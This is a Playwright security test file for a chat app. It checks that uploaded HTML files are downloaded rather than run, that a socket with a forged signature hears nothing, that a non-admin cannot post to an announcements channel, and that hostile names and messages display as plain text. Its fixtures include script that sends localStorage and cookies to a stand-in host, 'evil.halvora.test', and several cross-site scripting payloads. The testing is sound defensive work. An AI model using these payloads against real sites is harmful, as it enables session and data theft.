import type { Page } from '@playwright/test';
import { expect, screen, signInThroughScreen, test } from './fixtures';

const ALICE = { email: 'alice@halvora.test', password: 'alice-demo-1' };
const GENERAL = 201;

async function signIn(url: string, email: string, password: string): Promise<string> {
  const res = await fetch(`${url}/laravel-service/login`, { method: 'POST', body: new URLSearchParams({ email, phone: '', password }) });
  return ((await res.json()) as { jwt: string }).jwt;
}

async function postAs(url: string, token: string, pathname: string, fields: Record<string, string>) {
  const res = await fetch(url + pathname, { method: 'POST', body: new URLSearchParams(fields), headers: { authorization: `Bearer ${token}` } });
  return { status: res.status, body: (await res.json()) as Record<string, any> };
}

/** Waits until the member's app has joined the member's own live channel (the probe is an event the app does not bind). */
async function listens(backend: { publish(channel: string, event: string, data: unknown): number }, userId = 101) {
  await expect.poll(() => backend.publish(`private-user-${userId}`, 'probe', {}), { timeout: 10_000 }).toBe(1);
}

/** Records every request of the page that leaves this machine, and refuses it. */
async function recordOutside(page: Page): Promise<string[]> {
  const outside: string[] = [];
  await page.context().route('**/*', (route) => {
    const url = new URL(route.request().url());
    if (url.hostname === '127.0.0.1' || url.protocol === 'data:' || url.protocol === 'blob:') return route.continue();
    outside.push(url.href);
    return route.abort();
  });
  return outside;
}

test("another member's uploaded page is handed over as a file: nothing in it runs and nothing leaves the machine", async ({ page, backend }) => {
  const outside = await recordOutside(page);
  const bob = await signIn(backend.url, 'bob@halvora.test', 'bob-demo-1');
  const html = '<!doctype html><p>Invoice</p><script>fetch("https://evil.halvora.test/?t=" + encodeURIComponent(JSON.stringify(localStorage))); window.__ran = 1</script>';
  const upload = await postAs(backend.url, bob, '/api/upload-mobile', {
    base64: Buffer.from(html).toString('base64'),
    name: 'invoice.html',
    upload_directory: 'attachements_mobile',
  });
  expect(upload.status).toBe(200);
  const url = upload.body.url as string;
  const sent = await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), attachments: JSON.stringify([{ url, name: 'invoice.html', type: 'document' }]) });
  expect(sent.status).toBe(200);

  await signInThroughScreen(page, ALICE);
  // Alice opens the file's address, as a tap on it would: the browser takes it as a download, never as a page.
  const opened = await page.context().newPage();
  const download = opened.waitForEvent('download');
  await opened.goto(backend.url + url).catch(() => undefined);
  expect((await download).suggestedFilename()).toBe('invoice.html');
  await opened.close();
  await expect(screen(page, 'Dashboard')).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
  expect(outside).toEqual([]);
});

test('a socket with the public key and no valid member signature hears nothing while two members talk', async ({ page, backend }) => {
  await signInThroughScreen(page, ALICE);
  // An eavesdropper's socket in the same browser: the shared channel, Alice's private channel without and with a made-up signature.
  await page.evaluate(
    ({ port, key }) =>
      new Promise<void>((resolve) => {
        const ws = new WebSocket(`ws://127.0.0.1:${port}/app/${key}?protocol=7&client=js&version=8.6.0`);
        const heard: unknown[] = [];
        (window as unknown as { __heard: unknown[] }).__heard = heard;
        ws.onmessage = (m) => {
          const frame = JSON.parse(String(m.data)) as { event: string };
          if (frame.event === 'pusher:connection_established') {
            ws.send(JSON.stringify({ event: 'pusher:subscribe', data: { channel: 'workspace' } }));
            ws.send(JSON.stringify({ event: 'pusher:subscribe', data: { channel: 'private-user-101' } }));
            ws.send(JSON.stringify({ event: 'pusher:subscribe', data: { channel: 'private-user-102', auth: `${key}:${'0'.repeat(64)}` } }));
            resolve();
          } else if (!frame.event.startsWith('pusher')) heard.push(frame);
        };
      }),
    { port: backend.port, key: backend.pusherKey },
  );
  const bob = await signIn(backend.url, 'bob@halvora.test', 'bob-demo-1');
  await listens(backend);
  const row = screen(page, 'Dashboard').locator(`[data-part="tag-list-item"][data-tag-id="${GENERAL}"]`);
  // Alice's own app hears both live: Bob's typing, then his message as the channel's new line.
  await postAs(backend.url, bob, '/api/other/typing', { channel_id: String(GENERAL), is_typing: '1' });
  await expect(row).toContainText('Bob Lim is typing', { timeout: 10_000 });
  await postAs(backend.url, bob, '/api/other/typing', { channel_id: String(GENERAL), is_typing: '0' });
  await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), note: 'Only for the members' });
  await expect(row).toContainText('Only for the members', { timeout: 10_000 });
  const alice = await signIn(backend.url, ALICE.email, ALICE.password);
  await postAs(backend.url, alice, '/api/tag/add-activity', { tag_id: String(GENERAL), note: 'Heard you' });
  // Every event of the two members has been sent by now; the eavesdropper got none of them.
  expect(backend.publish('private-user-101', 'marker', {})).toBe(1);
  expect(await page.evaluate(() => (window as unknown as { __heard: unknown[] }).__heard)).toEqual([]);
});

test('Bob cannot post into the broadcast channel by any path: the app offers none, and his direct requests are refused', async ({ page, browser, backend }) => {
  const ANNOUNCEMENTS = 203;
  const BOB = { email: 'bob@halvora.test', password: 'bob-demo-1' };
  const bobContext = await browser.newContext({ baseURL: backend.url, viewport: { width: 390, height: 844 }, isMobile: true, hasTouch: true });
  const bobPage = await bobContext.newPage();
  try {
    await signInThroughScreen(page, ALICE);
    await signInThroughScreen(bobPage, BOB);
    await listens(backend, 102);
    const open = async (p: Page) => {
      await screen(p, 'Dashboard').locator(`[data-part="tag-list-item"][data-tag-id="${ANNOUNCEMENTS}"]`).click();
      const chat = p.locator(`.ion-page[data-screen="ChatMessage"][data-tag-id="${ANNOUNCEMENTS}"]`);
      await expect(chat.locator('[data-activity-id]').first()).toBeVisible({ timeout: 10_000 });
      return chat;
    };
    const aliceChat = await open(page);
    const before = await aliceChat.locator('[data-activity-id]').count();
    // The channel's admin gets the composer; Bob sees the messages and no way to write.
    await expect(aliceChat.getByRole('textbox', { name: 'Message' })).toBeVisible();
    const bobChat = await open(bobPage);
    await expect(bobChat.getByTestId('chat-message-footer')).toHaveCount(0);
    await expect(bobChat.getByRole('textbox', { name: 'Message' })).toHaveCount(0);

    // The four ways a message is made, sent straight from Bob's page with his own session.
    const replies = await bobPage.evaluate(async (tagId) => {
      const rows = (await (window as any).halvoraTest.readUserRows()) as { token: string }[];
      const send = async (path: string, fields: Record<string, string>) => {
        const res = await fetch(`/api${path}`, { method: 'POST', body: new URLSearchParams(fields), headers: { authorization: `Bearer ${rows[0].token}` } });
        return { path: `${path} ${Object.keys(fields).join(',')}`, status: res.status, body: (await res.json()) as { error?: string } };
      };
      return [
        await send('/tag/add-activity', { tag_id: String(tagId), note: 'Bob was here' }),
        await send('/tag/add-activity', { tag_id: String(tagId), status: 'Bob was here' }),
        await send('/tag/add-activity', { tag_id: String(tagId), poll_answer: 'Bob was here' }),
        await send('/tag/update-tag-info', {
          paramInsert: JSON.stringify({ tag_id: tagId, note: 'Bob was here' }),
          paramUpdate: JSON.stringify({ id: tagId, title: 'Bob was here' }),
        }),
      ];
    }, ANNOUNCEMENTS);
    for (const reply of replies) expect(reply, reply.path).toMatchObject({ status: 403, body: { error: 'Only the channel admin can post in this channel' } });

    // Alice's own line arrives live, and is the only new one: nothing of Bob's came before it.
    await aliceChat.getByRole('textbox', { name: 'Message' }).fill('Office closed on Friday');
    await aliceChat.getByRole('button', { name: 'Send' }).click();
    await expect(bobChat.locator('[data-activity-id]').filter({ hasText: 'Office closed on Friday' })).toBeVisible({ timeout: 10_000 });
    await expect(aliceChat.locator('[data-activity-id]')).toHaveCount(before + 1);
    await expect(aliceChat).not.toContainText('Bob was here');
    await expect(bobChat).not.toContainText('Bob was here');
    expect(backend.state.tags.find((t) => t.id === ANNOUNCEMENTS)?.title).toBe('Announcements');
    expect(backend.state.activities.filter((a) => a.tag_id === ANNOUNCEMENTS && a.user_id === 102 && /Bob was here/.test(`${a.note} ${(a as { status_label?: string }).status_label ?? ''}`))).toEqual([]);
  } finally {
    await bobContext.close();
  }
});

test("a tap on another member's file link in the app saves the file, even when the server hands it over as a page", async ({ page, backend }) => {
  const outside = await recordOutside(page);
  const bob = await signIn(backend.url, 'bob@halvora.test', 'bob-demo-1');
  const fileUrl = `${backend.url}/public_upload/attachements_mobile/invoice.html`;
  // A careless server: the uploaded page comes back inline as HTML, with no header that would stop its script.
  await page.context().route(`${fileUrl}*`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><p>Invoice</p><script>window.opener && (window.opener.__ran = 1); window.__ran = 1; fetch("https://evil.halvora.test/?t=" + document.cookie)</script>' }),
  );
  await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), note: `Invoice for May: ${fileUrl}` });

  await signInThroughScreen(page, ALICE);
  await screen(page, 'Dashboard').locator(`[data-part="tag-list-item"][data-tag-id="${GENERAL}"]`).click();
  const chat = page.locator(`.ion-page[data-screen="ChatMessage"][data-tag-id="${GENERAL}"]`);
  const link = chat.locator('[data-activity-id]').filter({ hasText: 'Invoice for May' }).getByText(fileUrl);
  await expect(link).toBeVisible({ timeout: 10_000 });
  const popups: string[] = [];
  page.context().on('page', (p) => popups.push(p.url()));
  const download = page.waitForEvent('download');
  await link.click();
  expect((await download).suggestedFilename()).toBe('invoice.html');
  expect(popups).toEqual([]);
  await expect(chat).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
  expect(outside).toEqual([]);
});

/** Hostile text another member can put in front of Alice: in a file's name, a channel's name and messages that arrive live. */
const HOSTILE_FILE_NAME = `"><img src=x onerror="window.__pwned = 'file'"><svg onload="window.__pwned = 'file'">report.pdf`;
const HOSTILE_CHANNEL_NAME = `<img src="//evil.halvora.test/t.png" onerror="window.__pwned = 'channel'">Renamed <b>room</b>`;
const HOSTILE_LIVE_NOTES = [
  `<script>window.__pwned = 'live 1'</script>Live one`,
  `Live two <img src="https://evil.halvora.test/p.png" onerror="window.__pwned = 'live 2'">`,
  `Live three javascript:window.__pwned='live 3' <a href="javascript:window.__pwned='live 3'">x</a>`,
  `Live four <iframe srcdoc="<script>parent.__pwned = 'live 4'</script>"></iframe><style>body{display:none}</style>`,
  `Live five @[102:<img src=x onerror=window.__pwned=5>] #<svg/onload=window.__pwned=5>`,
];

test('hostile file names, channel names and live messages from another member reach Alice as text: nothing runs, nothing loads from outside', async ({ page, backend }) => {
  const outside = await recordOutside(page);
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  const bob = await signIn(backend.url, 'bob@halvora.test', 'bob-demo-1');
  const home = await signInThroughScreen(page, ALICE);
  const row = home.locator(`[data-part="tag-list-item"][data-tag-id="${GENERAL}"]`);
  await expect(row).toBeVisible({ timeout: 10_000 });
  await listens(backend);

  // While Alice looks at her list, a hostile line arrives live and becomes the channel's last line.
  expect((await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), note: HOSTILE_LIVE_NOTES[0] })).status).toBe(200);
  await expect(row).toContainText('Live one', { timeout: 10_000 });

  await row.click();
  const chat = page.locator(`.ion-page[data-screen="ChatMessage"][data-tag-id="${GENERAL}"]`);
  await expect(chat.locator('[data-activity-id]').filter({ hasText: 'Live one' })).toBeVisible({ timeout: 10_000 });

  // With the conversation open: the rest of the messages, a file under a hostile name, and a hostile new name for the channel.
  for (const note of HOSTILE_LIVE_NOTES.slice(1)) {
    expect((await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), note })).status).toBe(200);
  }
  const upload = await postAs(backend.url, bob, '/api/upload-mobile', { base64: Buffer.from('%PDF-1.4\n').toString('base64'), name: HOSTILE_FILE_NAME, upload_directory: 'attachements_mobile' });
  expect(upload.status).toBe(200);
  const attachments = JSON.stringify([{ url: upload.body.url, name: HOSTILE_FILE_NAME, type: 'document' }]);
  expect((await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), attachments })).status).toBe(200);
  const renamed = await postAs(backend.url, bob, '/api/tag/update-tag-info', {
    paramInsert: JSON.stringify({ tag_id: GENERAL, note: `Renamed to ${HOSTILE_CHANNEL_NAME}` }),
    paramUpdate: JSON.stringify({ id: GENERAL, title: HOSTILE_CHANNEL_NAME }),
  });
  expect(renamed.status).toBe(200);

  // Each arrives live and reads as the characters sent; long lines may push the newest below the view, where "Go down" leads.
  const goDown = chat.getByRole('button', { name: 'Go down' });
  for (const text of ['Live two', 'Live three', 'Live four', 'Live five', 'report.pdf', 'Renamed to']) {
    await expect(async () => {
      if (await goDown.isVisible()) await goDown.click({ timeout: 1_000 });
      await expect(chat.locator('[data-activity-id]').filter({ hasText: text }).first()).toBeVisible({ timeout: 1_000 });
    }).toPass({ timeout: 10_000 });
  }
  await expect(chat.locator('[data-activity-id]').filter({ hasText: 'report.pdf' }).last()).toContainText(HOSTILE_FILE_NAME);
  await expect(chat.locator('[data-activity-id]').filter({ hasText: 'Live four' }).last()).toContainText('<style>body{display:none}</style>');

  // Back on the list the channel goes by its new name, drawn as text.
  await page.goBack();
  await expect(row).toContainText('Renamed <b>room</b>', { timeout: 10_000 });
  await expect(row).toContainText('<img src="//evil.halvora.test/t.png"');

  const leftovers = await page.evaluate(() => {
    const bad: string[] = [];
    for (const el of Array.from(document.querySelectorAll('[data-activity-id] *, [data-part="tag-list-item"] *'))) {
      for (const attr of Array.from(el.attributes)) if (/^on/i.test(attr.name)) bad.push(`${el.tagName} ${attr.name}`);
      if (/^(SCRIPT|IFRAME|OBJECT|EMBED|STYLE|BASE|META)$/.test(el.tagName)) bad.push(el.tagName);
      if (el.tagName === 'A' && /^\s*javascript:/i.test(el.getAttribute('href') ?? '')) bad.push('javascript link');
    }
    for (const img of Array.from(document.images)) if (/evil|^x$/.test(img.getAttribute('src') ?? '')) bad.push(`IMG ${img.src}`);
    return bad;
  });
  expect(leftovers).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(outside).toEqual([]);
});
